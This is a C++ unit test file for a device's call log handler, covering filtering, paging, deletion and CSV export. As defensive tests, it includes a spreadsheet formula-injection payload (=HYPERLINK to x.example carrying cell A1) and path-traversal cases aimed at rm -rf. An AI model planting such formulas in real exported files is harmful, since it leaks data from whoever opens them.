/*
 * Runs the call log handler against a scripted fake host and compares both the JSON answer and the
 * exact list of host calls it made. Time parsing, filtering and CSV cell writing are also called
 * directly, with small tables of cases. The export tests write a real CSV file into the fake
 * host's directory, while shell commands and packing are only recorded. Two fixtures change
 * process-wide state, the TZ variable and the call log work directory, and reset it in their
 * destructors, so they must outlive the calls that depend on them.
 */
#include <gtest/gtest.h>

#include <sys/resource.h>
#include <unistd.h>

#include <csignal>
#include <cstdlib>
#include <functional>
#include <fstream>
#include <sstream>
#include <string>
#include <vector>

#include "newapi/ApiResponse.h"
#include "newapi/handlers/DownloadHelpers.h"
#include "newapi/JsonBridge.h"
#include "newapi/handlers/ExportClaim.h"
#include "newapi/handlers/NewCallLogHandler.h"
#include "support/ChildProcess.h"
#include "support/FakeHost.h"
#include "tests/newapi/HandlerRun.h"

// Entry points of the fuzz targets, called at the end with fixed seeds so that those inputs also
// run as ordinary tests.
int fuzzNewApiCallLogTexts(const uint8_t* data, size_t size);
int fuzzNewApiView(const uint8_t* data, size_t size);

using testsupport::FakeHost;
using testsupport::answer;
using testsupport::apiRequest;
using testsupport::runHandler;
using Lines = std::vector<std::string>;
using Call = FakeHost::ScriptedCall;

namespace {

// Central European time: one hour east, with summer time that must be ignored.
class LocalZone {
public:
    // The old value is copied into a string because setenv may invalidate the pointer that getenv
    // returned.
    LocalZone() {
        const char* old = std::getenv("TZ");
        hadOld_ = old != nullptr;
        if (old) old_ = old;
        setenv("TZ", "CET-1CEST,M3.5.0,M10.5.0/3", 1);
    }
    // Puts TZ back as it was, removing it if it was not set before. tzset makes the C library read
    // the restored value, so later tests do not keep this zone.
    ~LocalZone() {
        if (hadOld_)
            setenv("TZ", old_.c_str(), 1);
        else
            unsetenv("TZ");
        tzset();
    }

private:
    // Tells an unset TZ from one set to an empty string, which old_ alone could not.
    bool hadOld_ = false;
    std::string old_;
};

TEST(CallLogHandlerTest, TimeTextsToSeconds) {
    const LocalZone zone;
    // The offset counts seconds west of UTC, so a zone one hour east gives -3600. Midnight of
    // 2024-05-01 UTC is 1714521600, and local midnight comes an hour earlier at 1714518000. Had
    // summer time been applied, it would be 1714514400.
    const int64_t west = standardOffsetWest();
    EXPECT_EQ(-3600, west);
    struct Case {
        const char* text;
        bool parses;
        int64_t seconds;
    };
    // Seconds may be left out, but an hour needs its minutes, and nothing except white space may
    // follow. Fields may have one digit, and the blank between date and time is optional. A day
    // beyond the month's end rolls over: 2024-02-31 is two days after February 29, so it becomes
    // March 2. Months 0 and 13 and hour 24 are refused instead. Times before 1970 are negative,
    // and 2100 needs more than 32 bits.
    const Case cases[] = {
        {"2024-05-01 00:00:00", true, 1714518000},
        {"2024-05-01 10:20", true, 1714518000 + 37200},
        {"2024-05-01", true, 1714518000},
        {"2024-05-01 10:20:30 \t\n", true, 1714518000 + 37230},
        {" 2024-5-1 7:5:9", true, 1714518000 + 25509},
        {"2024-05-0110:20:30", true, 1714518000 + 37230},
        {"2024-02-31", true, 1709337600 - 3600},
        {"2100-01-01 00:00:00", true, 4102444800LL - 3600},
        {"1969-12-31 23:59:59", true, -3601},
        {"", false, 0},
        {"2024-05-01x", false, 0},
        {"2024-05-01 10", false, 0},
        {"2024-05-01 10:20:", false, 0},
        {"2024-05-01 24:00", false, 0},
        {"2024-13-01", false, 0},
        {"2024-00-01", false, 0},
        {"2024/05/01", false, 0},
        {"20245-01-01", false, 0},
        {"-2024-05-01", false, 0},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.text);
        int64_t seconds = 0;
        EXPECT_EQ(c.parses, parseCallLogTime(c.text, west, &seconds));
        // The output is compared only after a successful parse; a refused text promises nothing
        // about it.
        if (c.parses) {
            EXPECT_EQ(c.seconds, seconds);
        }
    }
}

// Builds a call with fixed status 0, ports 5060 and 5062 and local name "door", so a test names
// only the fields it is about. The values are positional and must follow the field order of
// ScriptedCall.
Call call(int32_t id, int32_t type, const char* date, const char* time, const char* remoteName,
          const char* display = "", const char* remoteServer = "sip.example", const char* localServer = "pbx") {
    return Call{id,     type, 0, 5060, 5062, date, time, localServer, "door", remoteServer, remoteName, display, "x",
                false};
}

// Turns a scripted call into the record type the filter takes, so that filtering can be tested
// without a host. The scripted call's last flag has no counterpart here. The order of the values
// must match CallLogRecord.
CallLogRecord record(const Call& c) {
    return CallLogRecord{c.id,           c.type,          c.status,          c.localPort,       c.remotePort,
                         c.date,         c.time,          c.localSipServer,  c.localSipName,    c.remoteSipServer,
                         c.remoteSipName, c.remoteDisplayName, c.extra};
}

TEST(CallLogHandlerTest, FilterCases) {
    const LocalZone zone;
    // Each call covers one edge: the second before the start date, the first second of it, a time
    // without seconds plus an empty server, an unreadable date, and a date past the 32-bit limit
    // in January 2038.
    const std::vector<Call> calls = {
        call(1, 3, "2024-04-30", "23:59:59", "1001"),
        call(2, 1, "2024-05-01", "00:00:00", "2002", "Front Desk"),
        call(3, 3, "2024-05-02", "12:00", "3003", "", ""),
        call(4, 2, "yesterday", "", "4004"),
        call(5, 4, "2038-01-20", "00:00:00", "5005"),
    };
    struct Case {
        const char* params;
        std::vector<int32_t> kept;
    };
    // Both time bounds are inclusive, so call 2 at midnight passes as start and as end. Once a
    // time bound is given, call 4 drops out because its date cannot be read, even when the bound
    // itself is the unreadable "soon", which otherwise limits nothing. Type names are
    // case-sensitive, and "missed" or "Unknow" filter nothing. The search text is a substring of
    // the display name or of name@server; with an empty server the name stands in, so call 3 is
    // found as 3003@3003.
    const Case cases[] = {
        {R"({})", {1, 2, 3, 4, 5}},
        {R"({"Type": "All"})", {1, 2, 3, 4, 5}},
        {R"({"Type": "Unknow"})", {1, 2, 3, 4, 5}},
        {R"({"Type": "missed"})", {1, 2, 3, 4, 5}},
        {R"({"Type": "Missed"})", {1, 3}},
        {R"({"TimeStart": "2024-05-01"})", {2, 3, 5}},
        {R"({"TimeEnd": "2024-05-01 00:00"})", {1, 2}},
        {R"({"TimeStart": "2024-05-01", "TimeEnd": "2024-05-02 11:59:59"})", {2}},
        {R"({"TimeStart": "2038-01-19 03:14:08"})", {5}},
        {R"({"TimeStart": "soon"})", {1, 2, 3, 5}},
        {R"({"NameOrNumber": "10"})", {1}},
        {R"({"NameOrNumber": "Desk"})", {2}},
        {R"({"NameOrNumber": "3003@3003"})", {3}},
        {R"({"NameOrNumber": "@sip.ex"})", {1, 2, 4, 5}},
        {R"({"Type": "Missed", "NameOrNumber": "3"})", {3}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.params);
        const CallLogFilter filter = callLogFilter(parseJsonText(c.params));
        std::vector<int32_t> kept;
        for (const Call& each : calls)
            if (callLogPasses(filter, record(each))) kept.push_back(each.id);
        EXPECT_EQ(c.kept, kept);
    }
}

// Numbers the calls from 1. Odd ids get type 2 and even ids type 1, so 25 calls hold 13 of type 2,
// the one that the "Received" filter keeps.
std::vector<Call> manyCalls(int n) {
    std::vector<Call> calls;
    for (int i = 1; i <= n; ++i) calls.push_back(call(i, 1 + i % 2, "2024-05-01", "10:00:00", "100"));
    return calls;
}

TEST(CallLogHandlerTest, GetPagesThePassingRecords) {
    struct Case {
        const char* params;
        int cur;
        int firstId;
    };
    // A page holds ten records, so page 3 of 25 starts at id 21 and has five. Pages past the end
    // are empty, including the largest 32-bit page, whose offset would overflow in 32-bit
    // arithmetic. Without a page, all records come back.
    const Case cases[] = {{R"({"page": 3})", 5, 21},
                          {R"({"page": 4})", 0, 0},
                          {R"({"page": 2147483647})", 0, 0},
                          {R"({})", 25, 1},
                          {R"({"page": 1, "Type": "Received"})", 10, 1}};
    for (const Case& c : cases) {
        SCOPED_TRACE(c.params);
        FakeHost host;
        host.scriptCalls(manyCalls(25));
        // The option is passed on to the store unchanged, as the expected queryCalls(4) shows.
        host.scriptInt("settings.getCallLogQueryOption", 4);
        const testsupport::HandlerRun run = runHandler(host, apiRequest("calllog", "get", c.params));
        // The value is copied out because the parsed document is a temporary that dies at the end
        // of this statement.
        const ApiValue data = *parseJsonText(run.text.c_str()).find("data");
        EXPECT_EQ(c.cur, data.find("curPageNum")->asInt());
        // num counts all records that pass the filter, whereas curPageNum counts only those on
        // this page: 13 against 10 for the "Received" case.
        EXPECT_EQ(std::string(c.params).find("Received") != std::string::npos ? 13 : 25, data.find("num")->asInt());
        // An empty page has no first element, and at(0) would throw.
        if (c.cur) {
            EXPECT_EQ(std::to_string(c.firstId), data.find("item")->elements().at(0).find("ID")->asString());
        }
        // The device address is fetched once per request, not once per record, and also when the
        // page is empty.
        EXPECT_EQ((Lines{"settings.getCallLogQueryOption()", "callLogStore.queryCalls(4)",
                         "settings.getDeviceAddress(\"\", 128)"}),
                  run.calls);
    }
}

TEST(CallLogHandlerTest, GetItems) {
    FakeHost host;
    // The three calls cover a complete record with quotes in its name, one with empty servers and
    // no display name, and one that is blank with an unknown type. An empty local server makes the
    // device address replace both halves of LocalIdentity, so "door" is dropped too. A missing
    // display name falls back to the remote name, and a missing remote server repeats that name
    // after the @.
    host.scriptCalls({call(7, 3, "2024-05-01", "10:00:00", "1001", "Front, \"Desk\""),
                      call(8, 0, "2024-05-02", "11:00:00", "2002", "", "", ""),
                      Call{9, 9, 0, 0, 0, "", "", "", "", "", "", "", "", true}});
    host.scriptText("settings.getDeviceAddress", "192.0.2.7");
    EXPECT_EQ(answer("get", "OK", 0,
                     R"({ "curPageNum": 3, "item": [ { "Date": "2024-05-01", "ID": "7", "LocalIdentity": "door@pbx", )"
                     R"("Name": "Front, \"Desk\"", "Num": "1001@sip.example", "Time": "10:00:00", "Type": "Missed" }, )"
                     R"({ "Date": "2024-05-02", "ID": "8", "LocalIdentity": "192.0.2.7@192.0.2.7", "Name": "2002", )"
                     R"("Num": "2002@2002", "Time": "11:00:00", "Type": "All" }, )"
                     R"({ "Date": "", "ID": "9", "LocalIdentity": "192.0.2.7@192.0.2.7", "Name": "", "Num": "@", )"
                     R"("Time": "", "Type": "Unknow" } ], "num": 3 })"),
              runHandler(host, apiRequest("calllog", "get")).text);

    // With no device address either, both halves stay empty and only the @ is left.
    host.scriptText("settings.getDeviceAddress", "");
    EXPECT_NE(std::string::npos,
              runHandler(host, apiRequest("calllog", "get")).text.find(R"("LocalIdentity": "@", "Name": "2002")"));

    // A store query that returns 0 is a failure. The answer still carries an empty list and zero
    // counts, so a client finds the same fields, and the device address is no longer asked for.
    host.scriptInt("callLogStore.queryCalls", 0);
    const testsupport::HandlerRun run = runHandler(host, apiRequest("calllog", "get"));
    EXPECT_EQ(answer("get", "Failed", -1, R"({ "curPageNum": 0, "item": [], "num": 0 })"), run.text);
    EXPECT_EQ((Lines{"settings.getCallLogQueryOption()", "callLogStore.queryCalls(-1)"}), run.calls);
}

TEST(CallLogHandlerTest, DeleteAndClear) {
    struct Case {
        const char* action;
        const char* params;
        std::string text;
        Lines calls;
    };
    // An ID may be a number in a string, but other text, a boolean or a key in the wrong case is
    // refused. 4294967308 is 2^32 + 12: cut to 32 bits it would delete call 12. For clear, a
    // missing or empty type means 0, every call. "Unknow" selects type 5 here, although the filter
    // of get treats it as no limit.
    const Case cases[] = {
        {"del", R"({"ID": "12"})", answer("del", "Failed", -1), {"callLogStore.deleteCall(12)"}},
        {"del", R"({"ID": "x12"})", answer("del", "Error Param", -1), {}},
        {"del", R"({"ID": true})", answer("del", "Error Param", -1), {}},
        {"del", R"({"Id": 12})", answer("del", "Error Param", -1), {}},
        {"del", R"({"ID": 4294967308})", answer("del", "Error Param", -1), {}},
        {"clear", R"({"Type": "Forwarded"})", answer("clear", "OK", 0), {"callLogStore.clearCalls(4)"}},
        {"clear", R"({"Type": "Unknow"})", answer("clear", "OK", 0), {"callLogStore.clearCalls(5)"}},
        {"clear", R"({"Type": "All"})", answer("clear", "OK", 0), {"callLogStore.clearCalls(0)"}},
        {"clear", R"({"Type": ""})", answer("clear", "OK", 0), {"callLogStore.clearCalls(0)"}},
        {"clear", R"({})", answer("clear", "OK", 0), {"callLogStore.clearCalls(0)"}},
        // Anything else names no type: read as "All" it would wipe every call.
        {"clear", R"({"Type": "nothing"})", answer("clear", "Error Param", -1), {}},
        {"clear", R"({"Type": "missed"})", answer("clear", "Error Param", -1), {}},
        {"clear", R"({"Type": ["Missed"]})", answer("clear", "Error Param", -1), {}},
        {"clear", R"({"Type": 3})", answer("clear", "Error Param", -1), {}},
        {"clear", R"({"Type": null})", answer("clear", "Error Param", -1), {}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.params);
        FakeHost host;
        const testsupport::HandlerRun run = runHandler(host, apiRequest("calllog", c.action, c.params));
        EXPECT_EQ(c.text, run.text);
        // An empty list shows that bad parameters are refused before the store is touched.
        EXPECT_EQ(c.calls, run.calls);
    }
}

// A file that cannot be opened reads as an empty string.
std::string readFile(const std::string& path) {
    std::ifstream in(path, std::ios::binary);
    std::stringstream content;
    content << in.rdbuf();
    return content.str();
}

const char kHeader[] =
    "id,Type,Status,Date,Time,LocalSipServer,LocalSipName,LocalPort,RemoteSipServer,RemoteSipName,RemotePort\n";

// An export against a host whose work directory is its own.
struct ExportHost {
    // The CSV goes into the fake host's own directory instead of a shared one. These scripted
    // answers make an export succeed, so a failure test only overrides the one answer it is about.
    ExportHost() {
        setCallLogWorkDir(host.dir());
        host.scriptText("settings.getDownloadDir", "/www/download");
        host.scriptText("settings.getCallLogExportDir", "/data/CallLog");
        host.scriptInt("settings.compressDirectory", 0);
        host.scriptText("settings.getDeviceAddress", "192.0.2.7");
        host.scriptCalls({call(40, 3, "2024-05-01", "10:00:00", "1001", "Front, \"Desk\"\nB"),
                          call(41, 0, "2024-05-02", "11:00:00", "2002", "", "", ""),
                          call(42, 2, "2024-05-03", "12:00:00", "3003")});
    }
    // The work directory is global, so it must stop pointing at this host's directory; the body
    // runs before the host member is destroyed.
    ~ExportHost() { setCallLogWorkDir("/tmp"); }
    std::string csv() const { return host.dir() + "/History.csv"; }
    FakeHost host;
};

TEST(CallLogHandlerTest, ExportWritesQuotedCsvAndPacksIt) {
    ExportHost e;
    // The end time leaves out call 42 of May 3, so only two of the three calls are written.
    const testsupport::HandlerRun run =
        runHandler(e.host, apiRequest("calllog", "export", R"({"TimeEnd": "2024-05-02 23:00"})"));
    EXPECT_EQ(answer("export", "OK", 0, R"({ "url": "http://192.0.2.7/download/CallLog.tgz" })"), run.text);
    EXPECT_EQ((Lines{"settings.getCallLogQueryOption()", "callLogStore.queryCalls(-1)",
                     "system.runCommand(\"rm -f " + shellQuote(e.csv()) + "\")", "settings.getDownloadDir(512)",
                     "settings.getCallLogExportDir(512)",
                     "system.runCommand(\"rm -f '/www/download/History.csv'\")",
                     "system.runCommand(\"rm -rf '/data/CallLog'/*\")", "files.exists(\"/data/CallLog\")",
                     "system.runCommand(\"mkdir -p '/data/CallLog'\")",
                     "system.runCommand(\"chmod -R 777 '/data/CallLog'\")",
                     "system.runCommand(\"cp -av " + shellQuote(e.csv()) + " '/data/CallLog/'\")",
                     "settings.compressDirectory(\"/data/CallLog\", \"/www/download/CallLog.tgz\")",
                     "settings.getDeviceAddress(\"127.0.0.1\", 128)"}),
              run.calls);
    // The first column is a running row number, not the call's id of 40 or 41. A cell with a
    // comma, quote or line break is quoted and its quotes are doubled. Type 0 gives an empty cell
    // here, while get names it "All", and empty servers stay empty instead of being filled in.
    EXPECT_EQ(std::string(kHeader) +
                  "1,Missed,0,2024-05-01,10:00:00,pbx,door,5060,sip.example,\"Front, \"\"Desk\"\"\nB\",5062\n"
                  "2,,0,2024-05-02,11:00:00,,door,5060,,2002,5062\n",
              readFile(e.csv()));
    EXPECT_EQ(104u, std::string(kHeader).size());
}

TEST(CallLogHandlerTest, ExportedCellsNeverReadAsFormulas) {
    ExportHost e;
    // Replaces the three calls of the fixture. The leading characters =, @, - and tab or carriage
    // return are tried in different columns, since remote and local texts pass through the same
    // cell writer.
    e.host.scriptCalls(
        {call(1, 3, "2024-05-01", "10:00:00", "1001", R"(=HYPERLINK("http://x.example/?"&A1,"Call back"))"),
         call(2, 3, "2024-05-01", "10:00:00", "+4930123"),
         call(3, 3, "2024-05-01", "10:00:00", "*21#", "", "@sip", "-pbx"),
         call(4, 3, "2024-05-01", "10:00:00", "1004", "+49 30 123", "\tx", "+"),
         call(5, 3, "2024-05-01", "10:00:00", "1005", "\r=1", "-", "a=1")});
    const testsupport::HandlerRun run = runHandler(e.host, apiRequest("calllog", "export"));
    EXPECT_EQ(answer("export", "OK", 0, R"({ "url": "http://192.0.2.7/download/CallLog.tgz" })"), run.text);
    EXPECT_EQ(std::string(kHeader) +
                  "1,Missed,0,2024-05-01,10:00:00,pbx,door,5060,sip.example,"
                  "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"Call back\"\")\",5062\n"
                  "2,Missed,0,2024-05-01,10:00:00,pbx,door,5060,sip.example,+4930123,5062\n"
                  "3,Missed,0,2024-05-01,10:00:00,'-pbx,door,5060,'@sip,*21#,5062\n"
                  "4,Missed,0,2024-05-01,10:00:00,+,door,5060,'\tx,'+49 30 123,5062\n"
                  "5,Missed,0,2024-05-01,10:00:00,a=1,door,5060,'-,\"'\r=1\",5062\n",
              readFile(e.csv()));

    // A cell that a spreadsheet might evaluate gets a leading apostrophe. A plus sign followed
    // only by digits, * or # stays as it is, so that phone numbers remain usable, but "+1 2" is
    // prefixed because of the blank. The apostrophe is added inside the quotes: "=a,b" becomes
    // "'=a,b" with the quotes written out.
    const std::vector<std::pair<std::string, std::string>> cells = {
        {"", ""},           {"=1+2", "'=1+2"},     {"+", "+"},
        {"+1*2#", "+1*2#"}, {"+1 2", "'+1 2"},     {"-1", "'-1"},
        {"@A1", "'@A1"},    {"\t", "'\t"},         {"\r\n", "\"'\r\n\""},
        {"a=b", "a=b"},     {"=a,b", "\"'=a,b\""}, {"#1", "#1"},
    };
    for (const auto& cell : cells) {
        std::string out;
        appendCsvField(out, cell.first);
        EXPECT_EQ(cell.second, out) << cell.first;
    }
}

// One way to make an export fail. The script runs after the fixture's set-up and overrides it.
// lastCall shows how far the export got, and an empty one is not checked.
struct ExportFailure {
    const char* name;
    std::function<void(ExportHost&)> script;
    std::string text;
    std::string lastCall;
    Lines errors;
};

TEST(CallLogHandlerTest, ExportFailures) {
    const std::string compressFailed = R"({ "message": "failed to compress file" })";
    // The cases follow the order of the export's steps. Opening the CSV comes after the removal in
    // the download directory and before the export directory is emptied, so a failed open leaves
    // the latter alone. With every command returning 1, only the copy is reported as an error. A
    // packing failure passes its own code, 3, into the answer.
    const std::vector<ExportFailure> cases = {
        {"query failed", [](ExportHost& e) { e.host.scriptInt("callLogStore.queryCalls", 0); },
         answer("export", "Failed", -1), "callLogStore.queryCalls(-1)", {}},
        {"no download directory",
         [](ExportHost& e) { e.host.scriptText("settings.getDownloadDir", ""); },
         answer("export", "Failed", -1, compressFailed), "settings.getCallLogExportDir(512)", {}},
        {"the CSV cannot be opened", [](ExportHost&) { setCallLogWorkDir("/nonexistent-dir-of-the-test"); },
         answer("export", "Failed", -1), "system.runCommand(\"rm -f '/www/download/History.csv'\")", {}},
        {"a symlink at the CSV path is not followed",
         [](ExportHost& e) { ASSERT_EQ(0, ::symlink((e.host.dir() + "/elsewhere").c_str(), e.csv().c_str())); },
         answer("export", "Failed", -1), "system.runCommand(\"rm -f '/www/download/History.csv'\")", {}},
        {"the copy fails", [](ExportHost& e) { e.host.scriptInt("system.runCommand", 1); },
         answer("export", "Failed", -1), "", {"[NewCallLogHandler] copy call log file failed ret=1"}},
        {"packing fails", [](ExportHost& e) { e.host.scriptInt("settings.compressDirectory", 3); },
         answer("export", "Failed", 3, compressFailed),
         "settings.compressDirectory(\"/data/CallLog\", \"/www/download/CallLog.tgz\")", {}},
    };
    for (const ExportFailure& c : cases) {
        SCOPED_TRACE(c.name);
        // A new fixture for each case also resets the work directory that one of the scripts
        // changes.
        ExportHost e;
        c.script(e);
        const testsupport::HandlerRun run = runHandler(e.host, apiRequest("calllog", "export"));
        EXPECT_EQ(c.text, run.text);
        if (!c.lastCall.empty()) {
            EXPECT_EQ(c.lastCall, run.calls.back());
        }
        EXPECT_EQ(c.errors, e.host.errorLines());
    }
    // After a failed copy there is nothing new to pack, so packing must not start.
    ExportHost e;
    e.host.scriptInt("system.runCommand", 1);
    runHandler(e.host, apiRequest("calllog", "export"));
    EXPECT_TRUE(e.host.neverCalled("settings.compressDirectory"));
    EXPECT_EQ(std::string::npos, readFile(e.host.dir() + "/elsewhere").find("id,"));
}

TEST(CallLogHandlerTest, ACsvThatCannotBeWrittenWholeFailsTheExport) {
    ExportHost e;
    // In a child, files may grow to 200 bytes only: the rows do not fit.
    const testsupport::ChildResult child = testsupport::runInChild([&e] {
        // By default this signal ends the process. When it is ignored, the write fails with an
        // error that the export can report.
        std::signal(SIGXFSZ, SIG_IGN);
        // The header takes 104 bytes and the first row 82, which makes 186, so the second row of
        // 47 crosses the limit.
        const rlimit limit{200, 200};
        if (::setrlimit(RLIMIT_FSIZE, &limit) != 0) return 2;
        const testsupport::HandlerRun run = runHandler(e.host, apiRequest("calllog", "export"));
        const bool refused = run.text == answer("export", "Failed", -1);
        const bool packed = !e.host.neverCalled("settings.compressDirectory") ||
                            !e.host.calls("system.runCommand(\"cp").empty();
        // Exit code 2 means that the limit could not be set, and 1 that the export answered
        // wrongly or went on to copy or pack the partial file.
        return refused && !packed ? 0 : 1;
    });
    EXPECT_TRUE(child.exitedWith(0)) << child.status;
}

TEST(CallLogHandlerTest, UnsafeExportDirectoriesStopAfterTheFirstRemoval) {
    // The export empties this directory with rm -rf and opens its permissions, so the path must be
    // absolute, contain "CallLog" and have no "." or ".." component. Each entry breaks at least
    // one of these rules.
    const char* unsafe[] = {"",
                            "data/CallLog",
                            "/",
                            "/data/CallLog/../x",
                            "/data/Call",
                            "/data/CallLog/.",
                            "/data/CallLog/..",
                            "/data/./CallLog",
                            "/../CallLog"};
    for (const char* dir : unsafe) {
        SCOPED_TRACE(dir);
        ExportHost e;
        e.host.scriptText("settings.getCallLogExportDir", dir);
        const testsupport::HandlerRun run = runHandler(e.host, apiRequest("calllog", "export"));
        EXPECT_EQ(answer("export", "Failed", -1), run.text);
        EXPECT_EQ("settings.getCallLogExportDir(512)", run.calls.back());
        // The one command is the removal of the old CSV in the work directory, which comes before
        // the path is known.
        EXPECT_EQ(1u, e.host.calls("system.runCommand").size());
        EXPECT_EQ(Lines{std::string("[NewCallLogHandler] unsafe call log export path=") + dir}, e.host.errorLines());
    }
    // "CallLog" needs only to occur in the path: a longer name, a subdirectory and a trailing
    // slash are all accepted.
    for (const char* dir : {"/data/CallLog", "/data/CallLogs/x", "/mnt/CallLog/"}) {
        ExportHost e;
        e.host.scriptText("settings.getCallLogExportDir", dir);
        EXPECT_EQ(0, runHandler(e.host, apiRequest("calllog", "export")).rc) << dir;
        EXPECT_TRUE(e.host.errorLines().empty()) << dir;
    }
}

TEST(CallLogHandlerTest, ExportWaitsForNoOtherTransfer) {
    ExportHost e;
    e.host.scriptInt("files.exists", 1);
    {
        // Holding the claim stands for another export in progress. The handler answers at once,
        // without waiting and without any host call. The claim ends with this block, so the second
        // export below goes through.
        const ExportClaim other;
        const testsupport::HandlerRun run = runHandler(e.host, apiRequest("calllog", "export"));
        EXPECT_EQ(answer("export", "Failed", -1, R"({ "message": "The file is being exported." })"), run.text);
        EXPECT_TRUE(run.calls.empty());
    }
    const testsupport::HandlerRun run = runHandler(e.host, apiRequest("calllog", "export"));
    EXPECT_EQ(0, run.rc);
    // The directory is reported as existing, so it is not created again.
    EXPECT_TRUE(e.host.neverCalled("system.runCommand(\"mkdir"));
}

TEST(CallLogHandlerTest, RegisteredAndAvailableAsItsStoreSays) {
    EXPECT_STREQ("calllog", getNewCallLogHandlerTarget());
    FakeHost host;
    // Without a call log store in the host, the target answers "Not Support" instead of failing
    // later.
    host.setSupported("callLogStore", false);
    EXPECT_EQ(answer("get", "Not Support", -1), runHandler(host, apiRequest("calllog", "get")).text);
}

TEST(CallLogHandlerTest, FuzzSeeds) {
    // The lengths are given explicitly because the seeds contain zero bytes, at which a plain
    // string conversion would stop.
    const std::string seeds[] = {std::string(""), std::string("2024-05-01 10:00:00\0a,\"b\"\r\nc", 27),
                                 std::string("9999-12-31 23:59:61\0\"", 21), std::string("\0\0\0", 3),
                                 std::string(" 1-1-1 1:1\0,,,", 14)};
    for (const std::string& seed : seeds)
        EXPECT_EQ(0, fuzzNewApiCallLogTexts(reinterpret_cast<const uint8_t*>(seed.data()), seed.size()));
}

TEST(CallLogHandlerTest, ViewFuzzSeedsForTheLogTargets) {
    // These requests go through the whole view entry, for the door and event logs too. They mix
    // extreme and wrongly typed values, such as the largest page, an object as ID and a page
    // number given as text.
    const std::string seeds[] = {
        testsupport::viewSeed("calllog", "get", R"({"page": 2147483647, "TimeStart": "2024-05-01"})"),
        testsupport::viewSeed("calllog", "del", R"({"ID": {}})"),
        testsupport::viewSeed("calllog", "export", R"({"Type": "Missed"})"),
        testsupport::viewSeed("doorlog", "get", R"({"page": "3", "Status": "Success", "Reader": "RS485A1"})"),
        testsupport::viewSeed("doorlog", "export", R"({"filetype": "xml"})"),
        testsupport::viewSeed("eventlog", "get", R"({"webRequest": "1", "page": 9})"),
        testsupport::viewSeed("eventlog", "export", "{}"),
    };
    for (const std::string& seed : seeds)
        EXPECT_EQ(0, fuzzNewApiView(reinterpret_cast<const uint8_t*>(seed.data()), seed.size())) << seed;
}

}  // namespace
